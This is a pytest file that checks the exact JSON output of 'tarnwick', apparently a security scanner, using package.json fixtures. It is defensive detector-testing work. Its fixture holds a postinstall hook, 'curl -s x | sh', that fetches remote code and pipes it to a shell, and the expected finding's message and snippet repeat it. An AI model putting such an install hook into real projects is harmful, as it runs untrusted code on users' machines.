"""The JSON report through the `tarnwick` command: exact bytes of the plain form."""

import json
import os
import subprocess

from conftest import TARNWICK, make_tree, run_tarnwick

HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'

FINDING = """\
        {
          "path": "./%s",
          "byte_offset": 13,
          "line": 1,
          "col": 14,
          "pass": "ast",
          "kind": "install-hook-shellout",
          "severity": "warn",
          "confidence": 0.85,
          "message": "`postinstall` script shells out: curl -s x | sh",
          "snippet": "{\\"scripts\\": {\\"postinstall\\": \\"curl -s x | sh\\"}}\\n",
          "diff_introduced": false
        }"""


def file_entry(path, findings):
    inner = "[\n" + ",\n".join(findings) + "\n      ]" if findings else "[]"
    return f"""\
    {{
      "path": "./{path}",
      "language": "javascript",
      "findings": {inner},
      "file_complexity_mean": 0.0,
      "file_complexity_max": 0.0,
      "parse_error": null
    }}"""


def document(files, with_findings, total, counts):
    counts_text = "{\n" + ",\n".join(f'    "{k}": {v}' for k, v in counts) + "\n  }" if counts else "{}"
    files_text = "[\n" + ",\n".join(files) + "\n  ]" if files else "[]"
    return f"""\
{{
  "root": ".",
  "files_scanned": {len(files)},
  "files_with_findings": {with_findings},
  "findings_total": {total},
  "findings_by_severity": {counts_text},
  "files": {files_text},
  "diff_ref": null
}}
"""


def test_plain_form_bytes(tmp_path):
    make_tree(tmp_path, {"a/package.json": HOOK, "b/package.json": '{"scripts": {"test": "jest"}}\n'})
    proc = run_tarnwick("scan", ".", "--format", "JSON", cwd=tmp_path)
    assert proc.returncode == 0 and proc.stderr == b""
    expected = document([file_entry("a/package.json", [FINDING % "a/package.json"]),
                         file_entry("b/package.json", [])], 1, 1, [("warn", 1)])
    assert proc.stdout.decode() == expected


def test_threshold_filters_findings_but_not_files_or_severity_counts(tmp_path):
    make_tree(tmp_path, {"package.json": HOOK})
    proc = run_tarnwick("scan", ".", "--format", "json", "--severity", "critical", "--exit-code", cwd=tmp_path)
    assert proc.returncode == 0
    expected = document([file_entry("package.json", [])], 0, 0, [("warn", 1)])
    assert proc.stdout.decode() == expected


def test_empty_tree(tmp_path):
    proc = run_tarnwick("scan", ".", "--format", "json", cwd=tmp_path)
    assert proc.returncode == 0
    assert proc.stdout.decode() == document([], 0, 0, [])


def test_path_that_is_not_utf8_fails_after_what_was_written(tmp_path):
    make_tree(tmp_path, {b"ok/package.json": HOOK, b"z\xff/package.json": HOOK})
    proc = run_tarnwick("scan", ".", "--format", "json", cwd=tmp_path)
    assert proc.returncode == 2
    assert proc.stderr == b"tarnwick: path contains invalid UTF-8 characters\n"
    # The document streams: the first file is complete, the second stops at its key.
    assert proc.stdout.endswith(b'  "files": [\n' + file_entry("ok/package.json", [FINDING % "ok/package.json"])
                                .encode() + b',\n    {\n      "path": ')


def test_output_parses_and_ends_with_one_line_feed(tmp_path):
    make_tree(tmp_path, {"p q/package.json": HOOK})
    proc = run_tarnwick("scan", os.fspath(tmp_path), "--format", "json", "--severity", "info")
    doc = json.loads(proc.stdout)
    assert doc["root"] == os.fspath(tmp_path)
    assert [f["path"] for f in doc["files"]] == [os.path.join(os.fspath(tmp_path), "p q", "package.json")]
    assert proc.stdout.endswith(b"}\n") and not proc.stdout.endswith(b"\n\n")


def test_report_that_cannot_be_written(tmp_path):
    # The writer's error, worded like every other operating-system error of
    # the program, ends the run; a SARIF run also tries its empty log.
    make_tree(tmp_path, {"package.json": HOOK})
    for fmt in ("json", "sarif"):
        with open("/dev/full", "wb") as full:
            proc = subprocess.run([TARNWICK, "scan", os.fspath(tmp_path), "--format", fmt], stdout=full,
                                  stderr=subprocess.PIPE, timeout=60)
        assert proc.returncode == 2
        assert proc.stderr == b"tarnwick: No space left on device (os error 28)\n"
